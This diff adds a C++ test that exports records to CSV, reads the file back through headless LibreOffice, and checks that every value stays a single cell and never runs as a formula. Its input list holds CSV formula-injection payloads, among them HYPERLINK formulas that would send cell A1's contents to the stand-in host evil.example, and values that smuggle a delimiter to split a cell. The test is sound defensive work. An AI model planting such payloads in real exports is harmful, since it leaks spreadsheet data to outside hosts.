@@ -306,4 +306,132 @@ TEST_F(GridExportTest, SpreadsheetProgramReadsXlsAndXlsx) {
     }
 }
 
+// The cells of the first sheet of a flat OpenDocument spreadsheet, row by row: each non-empty
+// cell's shown text (paragraphs joined by "\n") and whether it holds a formula.
+struct SheetCell {
+    QString text;
+    bool formula = false;
+};
+QList<QList<SheetCell>> flatOdsRows(const QByteArray& xml) {
+    QList<QList<SheetCell>> rows;
+    QXmlStreamReader r(xml);
+    SheetCell cell;
+    bool inCell = false;
+    bool inParagraph = false;
+    int paragraphs = 0;
+    while (!r.atEnd()) {
+        r.readNext();
+        const QStringView name = r.qualifiedName();
+        if (r.isStartElement()) {
+            if (name == u"table:table-row") {
+                rows.append(QList<SheetCell>());
+            } else if (name == u"table:table-cell") {
+                inCell = true;
+                paragraphs = 0;
+                cell = {};
+                cell.formula = r.attributes().hasAttribute(QStringLiteral("table:formula"));
+            } else if (inCell && name == u"text:p") {
+                inParagraph = true;
+                if (paragraphs++ > 0)
+                    cell.text += QLatin1Char('\n');
+            } else if (inCell && name == u"text:tab") {
+                cell.text += QLatin1Char('\t');
+            } else if (inCell && name == u"text:line-break") {
+                cell.text += QLatin1Char('\n');
+            } else if (inCell && name == u"text:s") {
+                const QStringView c = r.attributes().value(QStringLiteral("text:c"));
+                cell.text += QString(c.isEmpty() ? 1 : c.toInt(), QLatin1Char(' '));
+            }
+        } else if (r.isCharacters() && inParagraph) {
+            cell.text += r.text();
+        } else if (r.isEndElement() && name == u"text:p") {
+            inParagraph = false;
+        } else if (r.isEndElement() && name == u"table:table-cell") {
+            inCell = false;
+            if ((!cell.text.isEmpty() || cell.formula) && !rows.isEmpty())
+                rows.last().append(cell);
+        } else if (r.isEndElement() && name == u"table:table") {
+            break; // the first sheet only
+        }
+    }
+    return rows;
+}
+
+// Stored texts a staff member exports must come back as the same one cell each in a real
+// spreadsheet program that reads the file with its usual settings (comma, double quotes,
+// formulas evaluated), and none may run as a formula.
+TEST_F(GridExportTest, CsvValuesStayOneCellAndNeverRunInASpreadsheet) {
+    const QString soffice = QStandardPaths::findExecutable(QStringLiteral("soffice"));
+    if (soffice.isEmpty())
+        GTEST_SKIP() << "LibreOffice (soffice) is not installed: scripts/install-deps adds it";
+    const QStringList hostile = {
+        QStringLiteral(R"(ok,=HYPERLINK("http://evil.example/?"&A1),x)"),
+        QStringLiteral(R"(=HYPERLINK("http://evil.example/"))"),
+        QStringLiteral("=1+2"),
+        QStringLiteral("+1+2"),
+        QStringLiteral("-2+3"),
+        QStringLiteral("@SUM(1+1)"),
+        QStringLiteral("\t=1+2"),
+        QStringLiteral("\r=1+2"),
+        QStringLiteral("line one\r\nline two,=3+4"),
+        QStringLiteral("say \"hi\", 'bye'"),
+        QStringLiteral("'=1+2'"),
+        QStringLiteral("\",=1+2,\""),
+    };
+    QList<QVariantList> rows;
+    for (int i = 0; i < hostile.size(); ++i)
+        rows.append({i + 1, hostile[i], at(2026, 3, 2), 1, QStringLiteral("n"), 100});
+    model.setRows(fixtureFields(), rows);
+    const QString in = path("hostile.csv");
+    ASSERT_TRUE(GridExporter(model).exportTo(in, GridExportFormat::Csv));
+
+    const QString out = dir.filePath(QStringLiteral("read-back"));
+    QDir().mkpath(out);
+    QProcess p;
+    p.start(soffice, {QStringLiteral("-env:UserInstallation=file://") + dir.path() +
+                          QStringLiteral("/lo-profile"),
+                      QStringLiteral("--headless"),
+                      // comma, double quotes, UTF-8, from line 1, formulas evaluated
+                      QStringLiteral("--infilter=CSV:44,34,76,1,,0,false,true,false,false,false,"
+                                     "-1,true"),
+                      QStringLiteral("--convert-to"), QStringLiteral("fods"),
+                      QStringLiteral("--outdir"), out, in});
+    // A generous bound: a cold start of the office program on a busy machine.
+    ASSERT_TRUE(p.waitForFinished(300000));
+    QFile sheet(out + QStringLiteral("/hostile.fods"));
+    ASSERT_TRUE(sheet.open(QIODevice::ReadOnly)) << p.readAllStandardError().toStdString();
+    const QList<QList<SheetCell>> read = flatOdsRows(sheet.readAll());
+
+    // The shown text of a cell, with the file's own single-quote enclosure taken off.
+    auto unquoted = [](QString t) {
+        if (t.size() >= 2 && t.startsWith(QLatin1Char('\'')) && t.endsWith(QLatin1Char('\'')))
+            t = t.mid(1, t.size() - 2);
+        return t.replace(QStringLiteral("''"), QStringLiteral("'"));
+    };
+    int seen = 0;
+    for (const QList<SheetCell>& row : read) {
+        for (const SheetCell& c : row)
+            EXPECT_FALSE(c.formula) << c.text.toStdString();
+        if (row.isEmpty())
+            continue;
+        bool isNumber = false;
+        const int id = unquoted(row[0].text).toInt(&isNumber);
+        if (!isNumber || id < 1 || id > hostile.size())
+            continue; // the header and group lines
+        ++seen;
+        QString expected = hostile[id - 1];
+        expected.replace(QStringLiteral("\r\n"), QStringLiteral("\n"));
+        expected.replace(QLatin1Char('\r'), QLatin1Char('\n'));
+        SCOPED_TRACE(expected.toStdString());
+        ASSERT_EQ(row.size(), 4); // Id, Item Id, Date Received, Note
+        QString item = unquoted(row[1].text);
+        // A value that would start a formula carries one "'" in front of it.
+        if (item != expected && item.startsWith(QLatin1Char('\'')))
+            item = item.mid(1);
+        EXPECT_EQ(item, expected);
+        EXPECT_EQ(unquoted(row[3].text), QStringLiteral("n"));
+    }
+    EXPECT_EQ(seen, hostile.size());
+}
+
 } // namespace
